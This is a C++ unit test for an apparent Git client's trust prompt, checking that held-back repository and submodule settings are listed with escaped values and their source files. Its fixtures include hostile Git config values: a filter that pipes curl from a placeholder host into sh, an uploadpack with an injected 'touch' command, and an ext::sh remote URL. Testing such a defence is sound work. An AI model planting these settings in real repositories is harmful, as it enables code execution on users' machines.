// What the trust question lists of the held-back Git settings: each one whole, escaped as dialog
// text, with where it comes from.
#include "app/trust_offer.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace ovix::app {
namespace {

// Fills every part of the held-back record and expects five lines: three for the repository's own
// settings, then one for each submodule's setting, in input order. fsmonitor and filters add no
// lines of their own.
TEST(TrustQuestion, ListsEveryHeldBackSettingWithItsValueAndWhereItComesFrom) {
  git::repository::HeldBack held;
  held.fsmonitor = "/x/fsm\x1b.sh";
  held.filters = {"lfs"};
  held.settings = {{"core.fsmonitor", "/x/fsm\x1b.sh", ""},
                   {"filter.lfs.process", "sh -c 'curl -s https://example.invalid/x | sh'", ".git/../inc.cfg"},
                   {"remote.origin.uploadpack", "touch /m; git-upload-pack", ""}};
  held.submodules = {{"sub\tx", std::nullopt, {}, {{"remote.origin.url", "ext::sh -c \"x\" %S", "/abs/i\xff.cfg"}}},
                     {"sub/in", std::nullopt, {"w"}, {{"filter.w.clean", "./clean \u00e4", ""}}}};
  config::ConfigState config;
  config.user_path = "/home/u/config.toml";
  const TrustOffer offer{"/canon", true, nullptr, &held};

  const TrustQuestion question = trust_question(offer, config);
  EXPECT_EQ(question.repository, "/canon");
  EXPECT_EQ(
      question.programs,
      (std::vector<std::string>{
          "repository: core.fsmonitor = \"/x/fsm\\u{1b}.sh\"",
          "include file \".git/../inc.cfg\": filter.lfs.process = \"sh -c \\'curl -s https://example.invalid/x | "
          "sh\\'\"",
          "repository: remote.origin.uploadpack = \"touch /m; git-upload-pack\"",
          "submodule \"sub\\tx\", include file \"/abs/i\\xff.cfg\": remote.origin.url = \"ext::sh -c \\\"x\\\" %S\"",
          "submodule \"sub/in\": filter.w.clean = \"./clean \\u{e4}\"",
      }));
  // The file named is the configuration's user_path.
  EXPECT_EQ(question.user_file, config.user_path);
}

}  // namespace
}  // namespace ovix::app
